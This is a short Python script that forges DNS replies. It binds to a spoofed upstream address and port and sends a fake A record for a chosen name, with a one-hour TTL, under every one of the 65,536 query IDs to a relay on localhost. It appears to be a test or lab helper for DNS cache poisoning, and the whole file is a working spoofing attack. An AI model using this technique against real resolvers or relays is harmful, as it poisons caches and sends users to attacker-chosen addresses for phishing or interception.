#!/usr/bin/python3
"""Sprays forged replies at the relay's upstream port: from ADDRESS:PORT, one reply for NAME
(type A, FALSE_ANSWER) with every one of the 65,536 query ids, to 127.0.0.1 port TARGET_PORT.
Prints "sprayed 65536" when done.

usage: forger.py ADDRESS PORT NAME FALSE_ANSWER TARGET_PORT
"""
import socket
import sys

from dnslib import QTYPE, RR, A, DNSRecord

ADDRESS, PORT, NAME, FALSE_ANSWER = sys.argv[1], int(sys.argv[2]), sys.argv[3], sys.argv[4]
TARGET_PORT = int(sys.argv[5])

reply = DNSRecord.question(NAME, "A").reply()
reply.add_answer(RR(NAME, QTYPE.A, rdata=A(FALSE_ANSWER), ttl=3600))
packed = bytearray(reply.pack())
sender = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
sender.bind((ADDRESS, PORT))
sent = 0
for query_id in range(65536):
    packed[0] = query_id >> 8
    packed[1] = query_id & 0xFF
    try:
        sender.sendto(packed, ("127.0.0.1", TARGET_PORT))
    except (BlockingIOError, ConnectionRefusedError):
        pass
    sent += 1
print("sprayed %d" % sent, flush=True)
